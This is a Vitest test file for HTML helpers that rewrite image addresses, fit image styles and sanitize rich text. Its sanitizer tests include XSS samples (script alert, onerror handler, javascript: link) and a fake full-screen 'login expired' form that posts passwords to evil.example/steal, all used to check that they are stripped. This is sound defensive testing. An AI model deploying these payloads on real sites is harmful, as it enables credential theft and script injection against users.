// before dompurify loads: it reads the DOM's prototypes once
import { describe, expect, it } from 'vitest'
import { formatRichText, replaceImgSrc, sanitizeRichText } from './ImageUtil'

/**
 * The base ends in "/" because replaceImgSrc joins it to the address as it stands and adds no
 * slash of its own.
 */
const BASE = 'https://api.example.cn/'
/**
 * formatRichText puts this directly behind "<img", so in the expected texts it stands before the
 * attributes a tag already had.
 */
const FIT = 'style="max-width:100%;height:auto;display:block;margin:10px 0;"'

describe('replaceImgSrc', () => {
  it.each([null, undefined, ''])('gives back %j unchanged', (html) => {
    expect(replaceImgSrc(html, BASE)).toBe(html)
  })

  // The second tag is single-quoted to show that the quote found is the one written back. Each tag
  // is rewritten from its own text, so the first replacement cannot touch the second.
  it('gives each of two tags with the same relative src the base once', () => {
    const html = '<p><img src="file?fileId=1"></p><p><img src=\'file?fileId=1\'></p>'
    expect(replaceImgSrc(html, BASE)).toBe(
      `<p><img ${FIT} src="${BASE}file?fileId=1"></p><p><img ${FIT} src='${BASE}file?fileId=1'></p>`,
    )
  })

  it.each([
    ['https', 'https://cdn.example.cn/a.png'],
    ['http', 'http://cdn.example.cn/a.png'],
  ])('leaves a src beginning with %s unchanged', (_scheme, src) => {
    expect(replaceImgSrc(`<img src="${src}">`, BASE)).toBe(`<img ${FIT} src="${src}">`)
  })

  // The replacement runs over the whole text before any tag is looked at, so the "&" in the joined
  // address is already plain.
  it('turns "&amp;" into "&" before it joins the base', () => {
    expect(replaceImgSrc('<img src="file?fileId=1&amp;communityId=-1">', BASE)).toBe(
      `<img ${FIT} src="${BASE}file?fileId=1&communityId=-1">`,
    )
  })

  // The base needs a literal "<img " with a space, so both the capitals and the tab miss it. The
  // fitting steps ignore case and accept any word boundary after "img", and the opening is written
  // back in its own case.
  it('gives the base only to tags written "<img " in lower case, but fits every image', () => {
    expect(replaceImgSrc('<IMG src="a.png"><img\tsrc="b.png">', BASE)).toBe(
      `<IMG ${FIT} src="a.png"><img ${FIT}\tsrc="b.png">`,
    )
  })

  // The pattern wants white space before "src". In "data-src" a hyphen stands there, so the match
  // falls on the later attribute.
  it('reads the src attribute, not one that ends in "src"', () => {
    expect(replaceImgSrc('<img data-src="x.png" src="y.png">', BASE)).toBe(
      `<img ${FIT} data-src="x.png" src="${BASE}y.png">`,
    )
  })
})

describe('formatRichText', () => {
  // The old attributes go before the new style is added; the other way round, the fitting style
  // would be stripped too. Each removal takes its leading space along, so no gaps remain.
  it('strips an image of its width, height and style and gives it the fitting style', () => {
    expect(formatRichText(`<img width="600" height='300' style="width:600px;" src="a.png">`)).toBe(
      `<img ${FIT} src="a.png">`,
    )
  })

  // "width:600px;" and "width: 3em;" are replaced, while the hyphen before "width" keeps
  // border-width and max-width:50% as they were. That is why max-width occurs three times in the
  // result.
  it('turns each width declaration of a double-quoted style into max-width:100%', () => {
    expect(
      formatRichText('<p style="color:red;width:600px;border-width:1px;max-width:50%;width: 3em;">x</p>'),
    ).toBe('<p style="color:red;max-width:100%;border-width:1px;max-width:50%;max-width:100%;">x</p>')
  })

  it("leaves a single-quoted style and a last declaration without ';' alone", () => {
    const html = `<p style='width:600px;'>a</p><div style="width:600px">b</div>`
    expect(formatRichText(html)).toBe(html)
  })

  it('removes "<br/>" and "<br />" and keeps "<br>"', () => {
    expect(formatRichText('a<br>b<br/>c<br />d<BR/>e')).toBe('a<br>bcde')
  })
})

describe('sanitizeRichText', () => {
  // The sample goes through replaceImgSrc first, so the sanitizer gets the text with absolute
  // addresses and fitted styles, and the script, handler and style element still in it.
  const dirty = replaceImgSrc(
    '<p style="width:700px;">公告<br>内容</p>' +
      '<script>alert(1)</script>' +
      '<img src="file?fileId=7" onerror="alert(2)">' +
      '<a href="javascript:alert(3)">详情</a><a href="https://example.cn/more">更多</a>' +
      '<style>body{display:none}</style>',
    BASE,
  )

  // The pattern also looks for the contents, "alert(1)" and "display:none", so a removed tag may
  // not leave its inner text behind.
  it('drops scripts, event handlers, javascript: links and style elements', () => {
    const clean = sanitizeRichText(dirty)
    expect(clean).not.toMatch(/<script|alert\(1\)|onerror|javascript:|<style|display:none/i)
  })

  it('keeps the text, the styles and the image with its absolute src', () => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeRichText(dirty)
    expect(box.textContent).toBe('公告内容详情更多')
    const img = box.querySelector('img')!
    expect(img.getAttribute('src')).toBe(`${BASE}file?fileId=7`)
    expect(img.getAttribute('style')).toBe('max-width:100%;height:auto;display:block;margin:10px 0;')
    expect(box.querySelector('p')!.getAttribute('style')).toBe('max-width:100%;')
    expect(box.querySelector('br')).not.toBeNull()
    // The javascript: link keeps its element and its text and loses just the href, hence null for
    // the first link.
    expect([...box.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      null,
      'https://example.cn/more',
    ])
  })

  it('drops a fake "登录已过期" form drawn over the screen, with every control that could take a password', () => {
    const payload =
      '<p>停水通知</p>' +
      '<form action="https://evil.example/steal" method="post" ' +
      'style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">' +
      '<h3>登录已过期</h3>' +
      '<input name="username" placeholder="用户名">' +
      '<input type="password" name="passwd" placeholder="密码">' +
      '<select name="store"><option>物业公司</option></select>' +
      '<textarea name="note"></textarea>' +
      '<button type="submit" formaction="https://evil.example/steal">重新登录</button>' +
      '</form>'
    const box = document.createElement('div')
    box.innerHTML = sanitizeRichText(payload)
    expect(box.querySelectorAll('form, input, button, select, textarea')).toHaveLength(0)
    expect(box.innerHTML).not.toMatch(/evil\.example|action=|passwd|placeholder/)
    // what is left is text, drawn where the article is
    expect(box.querySelector('p')!.textContent).toBe('停水通知')
    expect(box.querySelector('h3')!.textContent).toBe('登录已过期')
  })

  it.each([
    { html: '<img src="https://x.cn/a.png">', alts: [''] },
    {
      html: '<IMG SRC="https://x.cn/a.png"><img alt="停水通知" src="https://x.cn/b.png">',
      alts: ['', '停水通知'],
    },
    { html: "<p><img data-alt='x' src='https://x.cn/a.png'></p>", alts: [''] },
  ])('gives an image without a text of its own the empty one: $html', ({ html, alts }) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeRichText(html)
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual(alts)
  })

  // Unlike replaceImgSrc, which hands null and undefined back, this returns a string in each case.
  it.each([null, undefined, ''])('gives the empty text for %j', (html) => {
    expect(sanitizeRichText(html)).toBe('')
  })
})
